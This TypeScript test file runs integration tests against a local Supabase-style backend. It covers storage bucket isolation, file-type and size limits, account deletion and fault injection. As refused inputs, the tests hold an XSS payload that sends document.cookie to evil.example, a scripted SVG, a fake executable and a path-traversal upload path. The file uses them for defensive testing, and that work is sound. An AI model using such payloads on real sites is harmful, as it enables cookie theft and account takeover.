import { StorageApiError } from '@supabase/storage-js';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { startLocalCloud, type LocalCloud } from './index';
import { clientFor, event, game, jpegBytes, ok, player, signedInUser, team, TINY_PNG } from './test_support';

// Real requests against a local cloud: roomy when the machine is busy; alone each test takes about a second.
vi.setConfig({ testTimeout: 30_000, hookTimeout: 60_000 });

let cloud: LocalCloud;

beforeAll(async () => {
  cloud = await startLocalCloud({ autoConfirm: true, logMail: false });
}, 60_000);

afterAll(async () => {
  await cloud?.close();
});

const png = TINY_PNG;
const asPng = { contentType: 'image/png' };
const sqlite = new Uint8Array(new TextEncoder().encode('SQLite format 3\0 and the rest of a database'));
const MB = 1024 * 1024;

describe('storage bucket user_content', () => {
  it('uploads into the own folder, answers the object key, downloads and signs links', async () => {
    const { client, userId } = await signedInUser(cloud, 'files');
    const bucket = client.storage.from('user_content');
    const path = `${userId}/2026-12-31T05:40:13.123456.png`;
    const up = ok(await bucket.upload(path, new Blob([png], { type: 'image/png' })));
    expect(up.fullPath).toBe(`user_content/${path}`);
    const raw = ok(await bucket.upload(`${userId}/legacy.db`, sqlite, { contentType: 'application/vnd.sqlite3' }));
    expect(raw.path).toBe(`${userId}/legacy.db`);

    const down = ok(await bucket.download(path));
    expect(new Uint8Array(await down.arrayBuffer())).toEqual(png);

    const { signedUrl } = ok(await bucket.createSignedUrl(path, 600));
    const viaLink = await fetch(signedUrl);
    expect(viaLink.status).toBe(200);
    expect(viaLink.headers.get('content-type')).toBe('image/png');
    expect(viaLink.headers.get('x-content-type-options')).toBe('nosniff');
    expect(new Uint8Array(await viaLink.arrayBuffer())).toEqual(png);

    const tampered = signedUrl.replace(encodeURI(path), encodeURI(`${userId}/legacy.db`));
    expect((await fetch(tampered)).status).toBe(400);

    const again = await bucket.upload(path, png, asPng);
    expect(again.error).not.toBeNull();
  });

  it('a second user can neither write into nor read from the first user’s folder', async () => {
    const alice = await signedInUser(cloud, 'alice');
    const bob = await signedInUser(cloud, 'bob');
    const path = `${alice.userId}/photo_1.jpg`;
    ok(await alice.client.storage.from('user_content').upload(path, png, asPng));

    const bobs = bob.client.storage.from('user_content');
    expect((await bobs.upload(`${alice.userId}/intruder.png`, png, asPng)).error).not.toBeNull();
    expect((await bobs.upload(path, png, { ...asPng, upsert: true })).error).not.toBeNull();
    expect((await bobs.download(path)).error).not.toBeNull();
    expect((await bobs.createSignedUrl(path, 600)).error).not.toBeNull();
    expect(ok(await bobs.remove([path]))).toEqual([]);
    expect((await bobs.upload(`not-a-user/x.png`, png, asPng)).error).not.toBeNull();
    expect((await bobs.upload(`${bob.userId}/../${alice.userId}/x.png`, png, asPng)).error).not.toBeNull();

    const stillThere = ok(await alice.client.storage.from('user_content').download(path));
    expect(new Uint8Array(await stillThere.arrayBuffer())).toEqual(png);
    expect((await clientFor(cloud).storage.from('user_content').download(path)).error).not.toBeNull();
  });
});

describe('what the bucket user_content takes', () => {
  const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.cookie)</script></svg>';
  const html = '<!doctype html><script>fetch("https://evil.example/?" + document.cookie)</script>';
  const exe = new Uint8Array([0x4d, 0x5a, 0x90, 0, 3, 0, 0, 0, 4, 0, 0, 0, 0xff, 0xff]);

  it.each([
    ['an HTML page', 'page.html', new Blob([html], { type: 'text/html' })],
    ['an HTML page named and labelled as a PNG', 'page.png', new Blob([html], { type: 'image/png' })],
    ['an SVG with a script', 'logo.svg', new Blob([svg], { type: 'image/svg+xml' })],
    ['an SVG labelled as a JPEG', 'logo.jpg', new Blob([svg], { type: 'image/jpeg' })],
    ['a program', 'setup.exe', new Blob([exe], { type: 'application/x-msdownload' })],
    ['a program labelled as a PNG', 'setup.png', new Blob([exe], { type: 'image/png' })],
    ['a picture without a type', 'photo.png', new Blob([png])],
    ['a database labelled as a picture', 'photo.jpg', new Blob([sqlite], { type: 'image/jpeg' })],
    ['a picture labelled as a database', 'backup.db', new Blob([png], { type: 'application/vnd.sqlite3' })],
  ])('refuses %s with 415 and stores nothing', async (_, name, body) => {
    const { client, userId } = await signedInUser(cloud, 'types');
    const { data, error } = await client.storage.from('user_content').upload(`${userId}/${name}`, body);
    expect(data).toBeNull();
    expect(error).toBeInstanceOf(StorageApiError);
    expect((error as StorageApiError).status).toBe(415);
    expect(await cloud.query(`select 1 from storage.objects where name = $1`, [`${userId}/${name}`])).toEqual([]);
  });

  it('takes JPEG, PNG, WebP pictures and a database backup, also as a raw body', async () => {
    const { client, userId } = await signedInUser(cloud, 'kinds');
    const bucket = client.storage.from('user_content');
    const webp = new Uint8Array([...new TextEncoder().encode('RIFF'), 4, 0, 0, 0, ...new TextEncoder().encode('WEBPVP8 ')]);
    ok(await bucket.upload(`${userId}/a.jpg`, new Blob([jpegBytes('photo')], { type: 'image/jpeg' })));
    ok(await bucket.upload(`${userId}/b.webp`, new Blob([webp], { type: 'image/webp' })));
    ok(await bucket.upload(`${userId}/c.png`, png, { contentType: 'image/png' }));
    ok(await bucket.upload(`${userId}/d.db`, new Blob([sqlite], { type: 'application/vnd.sqlite3' })));
    const raw = await bucket.upload(`${userId}/e.png`, new TextEncoder().encode(html), { contentType: 'image/png' });
    expect((raw.error as StorageApiError).status).toBe(415);
  });

  it.each([
    ['a file just over 10 MB', 10 * MB + 1, 'blob'],
    ['a file of 65 MB', 65 * MB, 'blob'],
    ['a raw body of 65 MB', 65 * MB, 'raw'],
  ])('refuses %s with a clear 413, not a cut connection', async (_, size, kind) => {
    const { client, userId } = await signedInUser(cloud, 'large');
    const bytes = new Uint8Array(size);
    bytes.set(png);
    const bucket = client.storage.from('user_content');
    const path = `${userId}/large.png`;
    const { error } =
      kind === 'blob' ? await bucket.upload(path, new Blob([bytes], { type: 'image/png' })) : await bucket.upload(path, bytes, { contentType: 'image/png' });
    expect(error).toBeInstanceOf(StorageApiError);
    expect([(error as StorageApiError).status, error!.message]).toEqual([413, 'The object exceeded the maximum allowed size']);
    // The same client goes on working.
    ok(await bucket.upload(path, png, { contentType: 'image/png' }));
  });

  it('takes a picture of exactly 10 MB', async () => {
    const { client, userId } = await signedInUser(cloud, 'limit');
    const bytes = new Uint8Array(10 * MB);
    bytes.set(png);
    ok(await client.storage.from('user_content').upload(`${userId}/limit.png`, new Blob([bytes], { type: 'image/png' })));
  });

  it('serves an object stored with a page type as bytes to save, never as a page', async () => {
    const { client, userId } = await signedInUser(cloud, 'served');
    const path = `${userId}/old.html`;
    await cloud.query(`insert into storage.objects (bucket_id, name, content, content_type) values ('user_content', $1, $2, 'text/html')`, [
      path,
      new TextEncoder().encode(html),
    ]);
    const { signedUrl } = ok(await client.storage.from('user_content').createSignedUrl(path, 60));
    const res = await fetch(signedUrl);
    expect([res.status, res.headers.get('content-type'), res.headers.get('x-content-type-options')]).toEqual([200, 'application/octet-stream', 'nosniff']);
  });
});

describe('delete-account function', () => {
  it('removes the caller’s account, rows and files and nobody else’s', async () => {
    const gone = await signedInUser(cloud, 'leaving');
    const stays = await signedInUser(cloud, 'staying');
    for (const u of [gone, stays]) {
      const p = u.userId.slice(0, 8);
      ok(await u.client.from('teams').upsert([team(`${p}-h`, u.userId), team(`${p}-a`, u.userId)]));
      ok(await u.client.from('players').upsert(player(`${p}-p`, `${p}-h`)));
      ok(await u.client.from('games').upsert(game(`${p}-g`, `${p}-h`, `${p}-a`)));
      ok(await u.client.from('events').upsert(event(`${p}-e`, `${p}-g`, `${p}-p`)));
      ok(await u.client.storage.from('user_content').upload(`${u.userId}/a.png`, png, asPng));
      ok(await u.client.storage.from('user_content').upload(`${u.userId}/b.png`, png, asPng));
    }
    const res = await gone.client.functions.invoke('delete-account');
    expect(res.error).toBeNull();

    const count = async (sql: string, id: string) => (await cloud.query<{ n: number }>(sql, [id]))[0].n;
    expect(await count(`select count(*)::int as n from auth.users where id = $1::text::uuid`, gone.userId)).toBe(0);
    expect(await count(`select count(*)::int as n from public.teams where user_id = $1::text::uuid`, gone.userId)).toBe(0);
    expect(await count(`select count(*)::int as n from public.settings where user_id = $1::text::uuid`, gone.userId)).toBe(0);
    expect(await count(`select count(*)::int as n from public.events where game_id = $1::text`, `${gone.userId.slice(0, 8)}-g`)).toBe(0);
    expect(await count(`select count(*)::int as n from storage.objects where name like $1::text || '/%'`, gone.userId)).toBe(0);

    expect(ok(await stays.client.from('events').select('id'))).toHaveLength(1);
    expect(await count(`select count(*)::int as n from storage.objects where name like $1::text || '/%'`, stays.userId)).toBe(2);
  });

  it('refuses a caller without a user session', async () => {
    const res = await clientFor(cloud).functions.invoke('delete-account');
    expect(res.error).not.toBeNull();
    expect((res.response as Response | undefined)?.status).toBe(401);
  });
});

describe('test switches', () => {
  it('fails the next requests with 5xx, then answers again', async () => {
    const { client } = await signedInUser(cloud, 'faults');
    cloud.failNextRequests(2);
    const first = await client.from('teams').select('*');
    const second = await client.from('teams').insert(team('fault-t', 'x'));
    expect([first.status, second.status]).toEqual([500, 500]);
    expect(ok(await client.from('teams').select('*'))).toEqual([]);
    // Reads that fail with 503 are retried by the client itself.
    cloud.failNextRequests(1, 503);
    expect(ok(await client.from('teams').select('*'))).toEqual([]);
  });

  it('drops connections while switched on', async () => {
    const { client } = await signedInUser(cloud, 'drops');
    cloud.setDropConnections(true);
    try {
      // A write: the client retries dropped reads by itself.
      const res = await client.from('teams').insert(team('drop-t', 'x'));
      expect(res.error).not.toBeNull();
      expect(res.status).toBe(0);
    } finally {
      cloud.setDropConnections(false);
    }
    expect(ok(await client.from('teams').select('*'))).toEqual([]);
  });

  it('adds latency to every request', async () => {
    const { client } = await signedInUser(cloud, 'slow');
    cloud.setLatency(150);
    try {
      const started = performance.now();
      ok(await client.from('teams').select('*'));
      expect(performance.now() - started).toBeGreaterThanOrEqual(140);
    } finally {
      cloud.setLatency(0);
    }
  });

  it('the mailbox endpoint needs the service role key', async () => {
    const url = `${cloud.url}/local/v1/mailbox`;
    expect((await fetch(url, { headers: { apikey: cloud.anonKey } })).status).toBe(403);
    const res = await fetch(url, { headers: { apikey: cloud.serviceRoleKey } });
    expect(res.status).toBe(200);
    expect(Array.isArray(await res.json())).toBe(true);
  });
});
